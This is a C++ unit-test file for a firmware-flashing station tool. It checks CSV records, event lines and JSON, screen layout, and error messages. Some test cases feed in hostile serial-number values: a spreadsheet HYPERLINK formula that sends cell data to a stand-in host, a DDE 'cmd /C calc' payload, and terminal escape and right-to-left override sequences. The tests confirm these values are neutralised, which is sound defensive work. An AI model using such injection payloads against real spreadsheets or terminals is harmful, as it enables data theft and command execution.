// What the station writes: the record's CSV, the event lines, the JSON
// events and the screen's lines.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cerrno>
#include <optional>
#include <string>
#include <vector>

#include "base/io_error.hpp"
#include "bin/station-tool/loop/error_forms.hpp"
#include "bin/station-tool/record/csv_field.hpp"
#include "bin/station-tool/record/record_line.hpp"
#include "bin/station-tool/screen/error_sentence.hpp"
#include "bin/station-tool/screen/event_text.hpp"
#include "bin/station-tool/screen/screen_text.hpp"
#include "bin/station-tool/screen/shown_text.hpp"
#include "bin/station-tool/screen/utc_time.hpp"
#include "serial/port_gone.hpp"
#include "serial/port_refusal.hpp"

namespace station_tool {
namespace {

using namespace std::chrono_literals;
using ::testing::ElementsAre;
using ::testing::HasSubstr;

TEST(ShownText, ControlBytesCannotEscapeTheirField) {
  EXPECT_EQ(printable("A\x1b[2J\n\x7f"
                      "B"),
            "A?[2J??B");
  // C1 controls (CSI), a right-to-left override and a zero-width space, each
  // one code point: one '?' each; other characters stay as they are.
  EXPECT_EQ(printable("\xc2\x9b"
                      "2J \xe2\x80\xae"
                      "cba \xe2\x80\x8b"
                      "S\xc3\xa9rie \xff"),
            "?2J ?cba ?S\xc3\xa9rie \xef\xbf\xbd");
}

// What a device says (its USB serial number) reaches the record inert: no
// formula for a spreadsheet, no control for a terminal that shows the file,
// and every character still there to be read back.
TEST(ShownText, RecordFieldsAreNeutralised) {
  struct Case {
    std::string text;
    std::string field;
  };
  const std::vector<Case> cases = {
      {"plain", "plain"},
      {"", ""},
      {"a,b", "\"a,b\""},
      {"say \"x\"", "\"say \"\"x\"\"\""},
      // What starts a formula gets a ' in front, inside quotes; inside the
      // text it is only text.
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\""},
      {"@SUM(1+1)*cmd|' /C calc'!A0", "\"'@SUM(1+1)*cmd|' /C calc'!A0\""},
      {"+1", "\"'+1\""},
      {"-1", "\"'-1\""},
      {"a=1", "a=1"},
      // A tab or a carriage return in front is escaped, and so no longer in
      // front.
      {"\t=1+1", "\\u{9}=1+1"},
      {"\r=1+1", "\\u{d}=1+1"},
      // Controls and the invisible characters that make a text read as
      // another, each as \u{hex}: ESC and BEL (a terminal's title), C1's CSI,
      // a line feed (the record keeps one line per update), U+202E (right to
      // left), a zero-width space.
      {"\x1b]0;pwned\x07\x1b[2J", "\\u{1b}]0;pwned\\u{7}\\u{1b}[2J"},
      {"\xc2\x9b"
       "2J",
       "\\u{9b}2J"},
      {"a\nb", "a\\u{a}b"},
      {"SN\xe2\x80\xae"
       "1234",
       "SN\\u{202e}1234"},
      {"S\xe2\x80\x8bN", "S\\u{200b}N"},
      // A backslash stays, unless it would read as the start of an escape.
      {"C:\\fw\\v2.bin", "C:\\fw\\v2.bin"},
      {"\\u{1b}", "\\u{5c}u{1b}"},
      // Invalid UTF-8 as U+FFFD; other characters as they are.
      {"S\xc3\xa9rie \xff", "S\xc3\xa9rie \xef\xbf\xbd"},
      {"=\x1b,", "\"'=\\u{1b},\""},
  };
  for (const Case& c : cases) EXPECT_EQ(csv_field(c.text), c.field) << c.text;
}

TEST(UtcTime, MillisecondsInUtc) {
  EXPECT_EQ(utc_text(std::chrono::system_clock::time_point(1'797'500'000'123ms)),
            "2026-12-17T09:33:20.123Z");
}

const auto kWhen = std::chrono::system_clock::time_point(1'797'500'000'123ms);

TEST(RecordLine, OneCsvLinePerFinishedUpdate) {
  const FirmwareFacts firmware{"dir,1/fw.bin", 65536, "9f86"};
  StationEvent done{EventKind::Done, "/dev/ttyACM0", "0001", {}, 4748ms, ""};
  done.slot = "A,1";
  EXPECT_EQ(record_line(done, firmware, kWhen),
            "2026-12-17T09:33:20.123Z,/dev/ttyACM0,0001,\"dir,1/fw.bin\",65536,9f86,done,,4.748,"
            "\"A,1\"\n");
  // No serial number: an empty field, as for an empty one; no slot known:
  // the port.
  EXPECT_EQ(record_line({EventKind::Failed,
                         "COM3",
                         std::nullopt,
                         {},
                         5001ms,
                         "DataError(McuError(InvalidCommand))"},
                        firmware, kWhen),
            "2026-12-17T09:33:20.123Z,COM3,,\"dir,1/fw.bin\",65536,9f86,failed,"
            "DataError(McuError(InvalidCommand)),5.001,COM3\n");
  EXPECT_EQ(std::count(kRecordHeader.begin(), kRecordHeader.end(), ','), 9);
  EXPECT_TRUE(kRecordHeader.ends_with(",seconds,slot\n"));
}

TEST(RecordLine, ARecordOfAnotherFormIsNotContinued) {
  struct Case {
    std::string start;
    std::string says;  // empty: continued
  };
  const std::vector<Case> cases = {
      {"", ""},
      {std::string(kRecordHeader) + "2026-12-17T09:33:20.123Z,COM3,...", ""},
      {"time,port,serial,firmware,size,sha256,outcome,error,seconds\n",
       "before records had a slot column"},
      {"time,port,serial,firmware,size,sha256,outcome,error,seconds\n2026-12-17T09:33:20.123Z",
       "start a new record file, or move this one aside"},
      {"name,value\n", "its first line is not the header of a velk-station record"},
      {"time,port,serial,firmware,size,sha256,outcome,error,seconds,slot", "not the header"},
  };
  for (const Case& c : cases) {
    const std::optional<std::string> refusal = record_header_refusal(c.start);
    if (c.says.empty()) {
      EXPECT_FALSE(refusal) << c.start;
    } else {
      ASSERT_TRUE(refusal) << c.start;
      EXPECT_THAT(*refusal, HasSubstr(c.says));
    }
  }
}

TEST(EventText, LinesAndJson) {
  struct Case {
    StationEvent event;
    std::string line;
    std::string json;
  };
  const std::string t = "2026-12-17T09:33:20.123Z";
  const std::string jt = "{\"time\":\"" + t + "\",";
  const std::vector<Case> cases = {
      {{EventKind::Plugged, "/dev/ttyACM0", "0001", {}, {}, "", false, "", "", "A1", "1-1.3"},
       t + " plugged /dev/ttyACM0 slot A1 serial 0001\n",
       jt + "\"event\":\"plugged\",\"port\":\"/dev/ttyACM0\",\"serial\":\"0001\",\"slot\":\"A1\","
            "\"location\":\"1-1.3\"}\n"},
      // An empty serial number is not no serial number.
      {{EventKind::Plugged, "/dev/ttyACM0", "", {}, {}, "", false, "", "", "1-1.3", "1-1.3"},
       t + " plugged /dev/ttyACM0 slot 1-1.3\n",
       jt + "\"event\":\"plugged\",\"port\":\"/dev/ttyACM0\",\"serial\":\"\",\"slot\":\"1-1.3\","
            "\"location\":\"1-1.3\"}\n"},
      {{EventKind::Held, "/dev/ttyACM0", std::nullopt, 4242, {}, ""},
       t + " held /dev/ttyACM0 by process 4242\n",
       jt + "\"event\":\"held\",\"port\":\"/dev/ttyACM0\",\"serial\":null,\"pid\":4242,"
            "\"lock_owner\":null,\"slot\":\"/dev/ttyACM0\",\"location\":null}\n"},
      // A lock file of another user than root: its PID may be anyone's.
      {{EventKind::Held, "/dev/ttyACM0", std::nullopt, 1, {}, "", false, "mallory"},
       t + " held /dev/ttyACM0 by process 1 (lock file of user mallory)\n",
       jt + "\"event\":\"held\",\"port\":\"/dev/ttyACM0\",\"serial\":null,\"pid\":1,"
            "\"lock_owner\":\"mallory\",\"slot\":\"/dev/ttyACM0\",\"location\":null}\n"},
      {{EventKind::Held, "COM3", std::nullopt, {}, {}, ""},
       t + " held COM3 by another program\n",
       jt + "\"event\":\"held\",\"port\":\"COM3\",\"serial\":null,\"pid\":null,"
            "\"lock_owner\":null,\"slot\":\"COM3\",\"location\":null}\n"},
      {{EventKind::NoAccess,
        "/dev/ttyACM0",
        std::nullopt,
        {},
        {},
        "",
        false,
        "",
        "crw-rw---- root:dialout"},
       t + " no-access /dev/ttyACM0: crw-rw---- root:dialout\n",
       jt +
           "\"event\":\"no-access\",\"port\":\"/dev/ttyACM0\",\"serial\":null,"
           "\"advice\":\"crw-rw---- root:dialout\",\"slot\":\"/dev/ttyACM0\",\"location\":null}\n"},
      {{EventKind::Done, "COM3", "x\ny", {}, 4748ms, ""},
       t + " done COM3 serial x?y in 4.7 s\n",
       jt + "\"event\":\"done\",\"port\":\"COM3\",\"serial\":\"x\\ny\",\"seconds\":4.748,"
            "\"slot\":\"COM3\",\"location\":null}\n"},
      {{EventKind::Failed, "COM3", std::nullopt, {}, 12ms, "DataError(McuError(InvalidCommand))"},
       t + " failed COM3 after 0.0 s: DataError(McuError(InvalidCommand))\n",
       jt + "\"event\":\"failed\",\"port\":\"COM3\",\"serial\":null,\"error\":"
            "\"DataError(McuError(InvalidCommand))\",\"seconds\":0.012,\"slot\":\"COM3\","
            "\"location\":null}\n"},
      {{EventKind::Skipped,
        "/dev/ttyACM1",
        "0002",
        {},
        {},
        "",
        false,
        "",
        "",
        "B2",
        "1-2.2",
        "2026-12-16T08:00:00.000Z"},
       t + " skipped /dev/ttyACM1 slot B2 serial 0002 already holds this image (updated "
           "2026-12-16T08:00:00.000Z)\n",
       jt + "\"event\":\"skipped\",\"port\":\"/dev/ttyACM1\",\"serial\":\"0002\",\"flashed_at\":"
            "\"2026-12-16T08:00:00.000Z\",\"slot\":\"B2\",\"location\":\"1-2.2\"}\n"},
      {{EventKind::RecordFailed, "", std::nullopt, {}, {}, "no space left on the device"},
       t + " record-failed no space left on the device; no update starts until the record is "
           "written\n",
       jt + "\"event\":\"record-failed\",\"error\":\"no space left on the device\"}\n"},
      {{EventKind::RecordResumed, "", std::nullopt, {}, {}, ""},
       t + " record-resumed every line written; updates start again\n",
       jt + "\"event\":\"record-resumed\"}\n"},
      {{EventKind::Done, "COM3", std::nullopt, {}, 4748ms, "", true},
       t + " done COM3 in 4.7 s (could not look at every process)\n",
       jt + "\"event\":\"done\",\"port\":\"COM3\",\"serial\":null,\"seconds\":4.748,"
            "\"not_every_process_seen\":true,\"slot\":\"COM3\",\"location\":null}\n"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(event_line(c.event, kWhen), c.line);
    EXPECT_EQ(event_json(c.event, kWhen), c.json);
  }
  const RecordTrouble trouble{"read-only file system", 2};
  EXPECT_EQ(totals_line({3, 0, 0}, kWhen, trouble),
            t + " totals 3 done, 0 failed, 0 interrupted, 0 skipped, 0 not started; the record "
                "could not be written (read-only file system): 2 lines not in it\n");
  EXPECT_EQ(totals_json({3, 0, 0}, kWhen, trouble),
            jt + "\"event\":\"totals\",\"done\":3,\"failed\":0,\"record_error\":\"read-only file "
                 "system\",\"unwritten\":2,\"interrupted\":0,\"skipped\":0,\"not_started\":0}\n");
  // Each control character of a serial number escaped in JSON, C1 (here the
  // one-character CSI) as well as C0, as velk-ports' listing escapes them.
  const std::string csi = "\x1b\xc2\x9b";
  EXPECT_EQ(event_json({EventKind::Plugged, "COM3", csi + "2J", {}, {}, ""}, kWhen),
            jt + "\"event\":\"plugged\",\"port\":\"COM3\",\"serial\":\"\\u001b\\u009b2J\","
                 "\"slot\":\"COM3\",\"location\":null}\n");
  // A U+202E in a serial number would turn a terminal's line around from
  // there: escaped in JSON (read back the same), '?' in the line.
  const std::string rlo = "\xe2\x80\xae";
  const StationEvent reversed{EventKind::Plugged, "COM3", "SN" + rlo + "4321", {}, {}, ""};
  EXPECT_EQ(event_json(reversed, kWhen),
            jt + "\"event\":\"plugged\",\"port\":\"COM3\",\"serial\":\"SN\\u202e4321\","
                 "\"slot\":\"COM3\",\"location\":null}\n");
  EXPECT_EQ(event_line(reversed, kWhen), t + " plugged COM3 serial SN?4321\n");
}

TEST(EventText, StartAndTotals) {
  const std::string t = "2026-12-17T09:33:20.123Z";
  SessionFacts facts{{"dir/fw 1.bin", 65536, std::string(64, 'f')},
                     "0.1.1",
                     0,
                     std::nullopt,
                     false,
                     std::nullopt,
                     std::nullopt};
  EXPECT_EQ(start_line(facts, kWhen), t + " start dir/fw 1.bin 65536 bytes sha256 " +
                                          facts.firmware.sha256 + " velk-station 0.1.1\n");
  EXPECT_EQ(start_json(facts, kWhen),
            "{\"time\":\"" + t +
                "\",\"event\":\"start\",\"schema\":1,\"version\":\"0.1.1\","
                "\"firmware\":{\"name\":\"dir/fw 1.bin\",\"size\":65536,\"sha256\":\"" +
                facts.firmware.sha256 +
                "\"},\"options\":{\"jobs\":null,\"count\":null,\"skip_flashed\":false,"
                "\"record\":null,\"slots\":null}}\n");
  facts = {{"fw.bin", 3, "ab"}, "0.1.1", 4, 50u, true, "r\".csv", "s.txt"};
  EXPECT_EQ(start_line(facts, kWhen), t + " start fw.bin 3 bytes sha256 ab velk-station 0.1.1 "
                                          "--jobs 4 --count 50 --skip-flashed --record r\".csv "
                                          "--slots s.txt\n");
  EXPECT_EQ(start_json(facts, kWhen),
            "{\"time\":\"" + t +
                "\",\"event\":\"start\",\"schema\":1,\"version\":\"0.1.1\","
                "\"firmware\":{\"name\":\"fw.bin\",\"size\":3,\"sha256\":\"ab\"},\"options\":{"
                "\"jobs\":4,\"count\":50,\"skip_flashed\":true,\"record\":\"r\\\".csv\","
                "\"slots\":\"s.txt\"}}\n");

  // In JSON "failed" counts the interrupted too, as schema 1 has it.
  StationTotals totals{12, 1, 3, 2, 4, 1};
  EXPECT_EQ(totals_line(totals, kWhen),
            t + " totals 12 done, 1 failed, 2 interrupted, 4 skipped, 1 not started\n");
  EXPECT_EQ(totals_json(totals, kWhen), "{\"time\":\"" + t +
                                            "\",\"event\":\"totals\",\"done\":12,\"failed\":3,"
                                            "\"interrupted\":2,\"skipped\":4,\"not_started\":1}\n");
}

TEST(ScreenText, StatesAndWidth) {
  DeviceState held{"/dev/ttyACM10", "0001", Phase::Held, 4242, 0, {}, "", ""};
  DeviceState planted{"/dev/ttyACM1", "", Phase::Held, 1, 0, {}, "", "", false, "mallory"};
  EXPECT_EQ(state_text(planted), "held by 1 (lock file of user mallory)");
  DeviceState writing{"/dev/ttyACM2", "", Phase::Writing, {}, 42, {}, "", ""};
  DeviceState failed{"/dev/ttyACM3", "AB", Phase::Failed,        {}, 0,
                     1500ms,         "x",  "Operation timed out"};
  DeviceState done{"/dev/ttyACM4", "C", Phase::Done, {}, 100, 4748ms, "", ""};
  const ScreenFacts facts{{1, 1, 4}, "2026-12-17 21:30 UTC", false, {}};
  EXPECT_THAT(screen_lines({held, writing, failed, done}, facts, 200, std::nullopt),
              ElementsAre("/dev/ttyACM10  0001  held by 4242", "/dev/ttyACM2         writing 42 %",
                          "/dev/ttyACM3   AB    FAILED: Operation timed out",
                          "/dev/ttyACM4   C     done in 4.7 s",
                          "1 done, 1 failed, 4 present since 2026-12-17 21:30 UTC"));
  failed.not_every_process_seen = true;
  EXPECT_EQ(state_text(failed), "FAILED: Operation timed out (could not look at every process)");
  // One column short of the width, so that no line wraps; UTF-8 counted by
  // the columns it takes: "é" one, a fullwidth "Ａ" two.
  DeviceState accented{"/dev/ttyACM0", "\xc3\xa9\xc3\xa9", Phase::Waiting, {}, 0, {}, "", ""};
  EXPECT_THAT(screen_lines({accented}, facts, 17, std::nullopt),
              ElementsAre("/dev/ttyACM0  \xc3\xa9\xc3\xa9", "1 done, 1 failed"));
  std::string fullwidth;
  for (int i = 0; i < 40; ++i) fullwidth += "\xef\xbc\xa1";
  DeviceState wide{"/dev/ttyACM1", fullwidth, Phase::Waiting, {}, 0, {}, "", ""};
  const auto lines = screen_lines({wide, accented}, facts, 80, 12);
  ASSERT_EQ(lines.size(), 3u);
  // 14 columns of port and gap, then 32 fullwidth letters: 78 of the 79
  // columns, as a 33rd would straddle the last.
  EXPECT_EQ(lines[0], "/dev/ttyACM1  " + fullwidth.substr(0, 32 * 3));
  // The second row's serial column is padded to the wide one's 80 columns,
  // and cut like every line.
  EXPECT_EQ(lines[1], "/dev/ttyACM0  \xc3\xa9\xc3\xa9" + std::string(63, ' '));
}

TEST(ScreenText, SlotFirstAndTheFirmwareAbove) {
  DeviceState a1{"/dev/ttyACM3", "0001", Phase::Waiting, {}, 0, {}, "", ""};
  a1.slot = "A1";
  a1.unknown_if_flashed = false;
  DeviceState located{"/dev/ttyACM0", std::nullopt, Phase::Writing, {}, 42, {}, "", ""};
  located.slot = "1-1.10";
  located.unknown_if_flashed = true;
  DeviceState skipped{"/dev/ttyACM1", "0003", Phase::Skipped, {}, 0, {}, "", ""};
  skipped.slot = "B2";
  skipped.flashed_at = "2026-12-16T08:00:00.000Z";
  ScreenFacts facts{{1, 0, 3}, "2026-12-17 21:30 UTC",       false, std::nullopt,
                    false,     "fw.bin  sha256 9f86d081884c"};
  facts.totals.interrupted = 1;
  facts.totals.skipped = 1;
  EXPECT_THAT(
      screen_lines({a1, located, skipped}, facts, 200, std::nullopt),
      ElementsAre("fw.bin  sha256 9f86d081884c", "A1      /dev/ttyACM3  0001  waiting",
                  "1-1.10  /dev/ttyACM0        writing 42 %; no serial number: cannot tell if "
                  "flashed",
                  "B2      /dev/ttyACM1  0003  already holds this image (2026-12-16 08:00 UTC)",
                  "1 done, 0 failed, 1 interrupted, 1 skipped, 3 present since 2026-12-17 21:30 "
                  "UTC"));
  // The firmware's line counts against the rows as the others do.
  EXPECT_THAT(
      screen_lines({a1, located, skipped}, facts, 200, 4),
      ElementsAre("fw.bin  sha256 9f86d081884c", "... and 3 more: 1 skipped, 1 writing, 1 waiting",
                  HasSubstr("1 done, 0 failed")));
}

TEST(ScreenText, LinesStayOneShortOfTheRows) {
  const std::vector<DeviceState> devices = {
      {"/dev/ttyACM0", "", Phase::Done, {}, 100, 4748ms, "", ""},
      {"/dev/ttyACM1", "", Phase::Waiting, {}, 0, {}, "", ""},
      {"/dev/ttyACM2", "", Phase::Writing, {}, 42, {}, "", ""},
      {"/dev/ttyACM3", "", Phase::Failed, {}, 0, 1500ms, "x", "Operation timed out"},
      {"/dev/ttyACM4", "", Phase::Held, 4242, 0, {}, "", ""},
  };
  const ScreenFacts facts{{1, 1, 5}, "2026-12-17 21:30 UTC", false, {}};
  const std::string done = "/dev/ttyACM0  done in 4.7 s";
  const std::string waiting = "/dev/ttyACM1  waiting";
  const std::string writing = "/dev/ttyACM2  writing 42 %";
  const std::string failed = "/dev/ttyACM3  FAILED: Operation timed out";
  const std::string held = "/dev/ttyACM4  held by 4242";
  const std::string totals = "1 done, 1 failed, 5 present since 2026-12-17 21:30 UTC";
  struct Case {
    std::optional<std::size_t> rows;
    std::size_t columns;
    std::vector<std::string> lines;
  };
  // Those that want a hand first (failed, done, held, updating, waiting),
  // kept in their order on the screen; the rest counted by state, as many
  // states as fit the width; the totals always, even where nothing else
  // fits.
  const std::vector<Case> cases = {
      {std::nullopt, 80, {done, waiting, writing, failed, held, totals}},
      {7, 80, {done, waiting, writing, failed, held, totals}},
      {6, 80, {done, failed, held, "... and 2 more: 1 writing, 1 waiting", totals}},
      {4, 80, {failed, "... and 4 more: 1 done, 1 held, 1 writing, 1 waiting", totals}},
      {3, 80, {"... and 5 more: 1 failed, 1 done, 1 held, 1 writing, 1 waiting", totals}},
      {3, 40, {"... and 5 more: 1 failed, 1 done, ...", totals.substr(0, 39)}},
      {3, 12, {"... and 5 m", totals.substr(0, 11)}},
      {2, 80, {totals}},
      {1, 80, {totals}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(screen_lines(devices, facts, c.columns, c.rows), c.lines)
        << c.rows.value_or(0) << "x" << c.columns;
  }
  // A record that cannot be written has its line above the totals, drawn
  // whatever the height, as they are.
  ScreenFacts failing = facts;
  failing.record = RecordTrouble{"no space left on the device", 1};
  const std::string record =
      "RECORD NOT WRITTEN: no space left on the device; 1 line waiting, no update starts";
  const std::vector<Case> failing_cases = {
      {std::nullopt, 100, {done, waiting, writing, failed, held, record, totals}},
      {6, 100, {done, failed, "... and 3 more: 1 held, 1 writing, 1 waiting", record, totals}},
      {4, 100, {"... and 5 more: 1 failed, 1 done, 1 held, 1 writing, 1 waiting", record, totals}},
      {2, 100, {record, totals}},
  };
  for (const Case& c : failing_cases) {
    EXPECT_EQ(screen_lines(devices, failing, 100, c.rows), c.lines) << c.rows.value_or(0);
  }
  // Stopping: the waiting ones will not start, and a line says how to
  // interrupt, within 79 columns, above the totals.
  ScreenFacts stopping = facts;
  stopping.stopping = true;
  EXPECT_THAT(screen_lines(devices, stopping, 80, 6),
              ElementsAre(done, failed, "... and 3 more: 1 held, 1 writing, 1 will not start",
                          "stopping: Ctrl-C again to interrupt", totals));
  EXPECT_EQ(screen_lines(devices, stopping, 80, std::nullopt)[1],
            "/dev/ttyACM1  will not start: stopping");
}

TEST(ScreenText, ColourOnTheStatesThatWantAHand) {
  DeviceState failed{
      "/dev/ttyACM3", "", Phase::Failed, {}, 0, 1500ms, "x", "no answer from the device"};
  failed.unplugged = true;
  const std::vector<DeviceState> devices = {
      {"/dev/ttyACM0", "", Phase::Done, {}, 100, 4748ms, "", ""},
      {"/dev/ttyACM1", "", Phase::Writing, {}, 42, {}, "", ""},
      {"/dev/ttyACM2",
       "",
       Phase::NoAccess,
       {},
       0,
       {},
       "",
       "",
       false,
       "",
       "crw-rw---- root:dialout"},
      failed,
  };
  const ScreenFacts facts{{1, 1, 3}, "2026-12-17 21:30 UTC", false, std::nullopt, true};
  EXPECT_THAT(
      screen_lines(devices, facts, 80, std::nullopt),
      ElementsAre("/dev/ttyACM0  \x1b[32mdone in 4.7 s\x1b[0m", "/dev/ttyACM1  writing 42 %",
                  "/dev/ttyACM2  \x1b[33mno access: crw-rw---- root:dialout\x1b[0m",
                  "/dev/ttyACM3  \x1b[1;31mFAILED (unplugged): no answer from the device"
                  "\x1b[0m",
                  "1 done, 1 failed, 3 present since 2026-12-17 21:30 UTC"));
  // Cut by the plain text's columns, then styled: the escapes take none.
  EXPECT_EQ(screen_lines(devices, facts, 21, std::nullopt)[3],
            "/dev/ttyACM3  \x1b[1;31mFAILED\x1b[0m");
  EXPECT_EQ(screen_lines(devices, facts, 14, std::nullopt)[3], "/dev/ttyACM3 ");
}

TEST(ScreenText, RedrawGoesBackOverWhatWasDrawn) {
  EXPECT_EQ(redraw(0, {"a", "b"}), "\ra\x1b[K\n\rb\x1b[K\n\x1b[J");
  EXPECT_EQ(redraw(3, {"a"}), "\x1b[3A\ra\x1b[K\n\x1b[J");
  EXPECT_EQ(redraw(3, {"a"}, true), "\x1b[H\x1b[2J\ra\x1b[K\n\x1b[J");
}

// What the station reads from a refused port comes from the refusal the
// serial layer gives, never from its description.
TEST(ErrorForms, RefusalsAndShortForms) {
  using velk_update::ByteModeError;
  using velk_update::PortRefusal;
  using velk_update::SerialError;
  using Kind = PortRefusal::Kind;
  using Claim = PortRefusal::Claim;
  const auto refused = [](std::string text, Kind kind, PortRefusal::Holder holder = {}) {
    return ByteModeError::serial(SerialError{velk_update::SerialErrorKind::no_device(),
                                             std::move(text), PortRefusal{kind, 0, holder}});
  };
  PortRefusal::Holder planted{Claim::LockFile, 1};
  planted.lock_path = "/run/lock/LCK..ttyACM0";
  planted.lock_owner = "mallory";
  PortRefusal::Holder session{Claim::SessionTerminal};
  session.session = 7;
  struct Case {
    ByteModeError error;
    std::optional<HeldPort> held;
    bool no_access = false;
    bool went_away = false;
  };
  const std::vector<Case> cases = {
      {refused("Device or resource busy (locked by process 1 through /run/lock/LCK..ttyACM0, a "
               "file of user mallory)",
               Kind::Held, planted),
       HeldPort{1, "mallory"}},
      {refused("Port is open in process 78 (cat)", Kind::Held, {Claim::Open, 78, "cat"}),
       HeldPort{78, ""}},
      {refused("Resource temporarily unavailable", Kind::Held, {Claim::Flock}),
       HeldPort{std::nullopt, ""}},
      // A login on the port holds it; the session is no process to name.
      {refused("Port is the controlling terminal of session 7", Kind::Held, session),
       HeldPort{std::nullopt, ""}},
      // Texts alone decide nothing.
      {refused("Port is open in process 78 (cat)", Kind::Other), std::nullopt},
      {refused("Permission denied", Kind::NoAccess), std::nullopt, true},
      {refused("No such file or directory", Kind::Gone), std::nullopt, false, true},
      {ByteModeError::data(velk_update::McuErrorCode::InvalidCommand), std::nullopt},
  };
  for (const Case& c : cases) {
    const std::optional<HeldPort> held = held_port(c.error);
    ASSERT_EQ(held.has_value(), c.held.has_value()) << c.error.to_string();
    if (held) {
      EXPECT_EQ(held->pid, c.held->pid) << c.error.to_string();
      EXPECT_EQ(held->lock_owner, c.held->lock_owner) << c.error.to_string();
    }
    EXPECT_EQ(no_access(c.error), c.no_access) << c.error.to_string();
    EXPECT_EQ(port_went_away(c.error), c.went_away) << c.error.to_string();
  }
  EXPECT_EQ(short_form(refused("No such file or directory", Kind::Gone)),
            "No such file or directory");
  EXPECT_EQ(short_form(ByteModeError::data(velk_update::McuErrorCode::InvalidCommand)),
            "McuError(InvalidCommand)");
}

// The sentence shown for each kind of error; anything without one keeps its
// short form.
TEST(ErrorSentence, EachKindInWordsOrItsShortForm) {
  using velk_update::ByteModeError;
  using velk_update::IoError;
  using velk_update::SerialError;
  using velk_update::SerialErrorKind;
  const auto serial = [](std::string text) {
    return ByteModeError::serial(SerialError{SerialErrorKind::no_device(), std::move(text)});
  };
  const int gone = velk_update::port_gone_codes().front();
  struct Case {
    ByteModeError error;
    std::string sentence;
  };
  const std::vector<Case> cases = {
      {ByteModeError::data(velk_update::LpmcuErrorCode::CrcFailed),
       "the device reported a CRC error"},
      {ByteModeError::data(velk_update::McuErrorCode::InvalidCommand),
       "the device refused the command"},
      {ByteModeError::data(velk_update::InvalidResponseLength{3}),
       "the device's answer had the wrong length"},
      {ByteModeError::io(IoError::timed_out()), "no answer from the device"},
      {ByteModeError::io(IoError::from_kind(velk_update::IoErrorKind::BrokenPipe)),
       "the port went away"},
      // A hung-up port answers with an OS error of no particular kind.
      {ByteModeError::io(IoError::from_os(gone)), "the port went away"},
      {ByteModeError::serial(
           SerialError{SerialErrorKind::no_device(), velk_update::os_error_message(gone),
                       velk_update::PortRefusal{velk_update::PortRefusal::Kind::Gone, gone}}),
       "the port went away"},
      {ByteModeError::text({2, 1}), "the device sent text that is not UTF-8"},
      {ByteModeError::application(velk_update::ApplicationErrorKind::NoMicroPresent),
       "no device found"},
      // The port's own words say more than any sentence.
      {serial("Port is the controlling terminal of session 7"),
       "Port is the controlling terminal of session 7"},
      {ByteModeError::io(IoError::custom(velk_update::IoErrorKind::InvalidData, "odd")),
       "IoError(Custom { kind: InvalidData, error: \"odd\" })"},
  };
  for (const Case& c : cases) EXPECT_EQ(error_sentence(c.error), c.sentence) << c.error.to_string();
  const ByteModeError odd = cases.back().error;
  EXPECT_EQ(error_sentence(odd), short_form(odd));
}

}  // namespace
}  // namespace station_tool
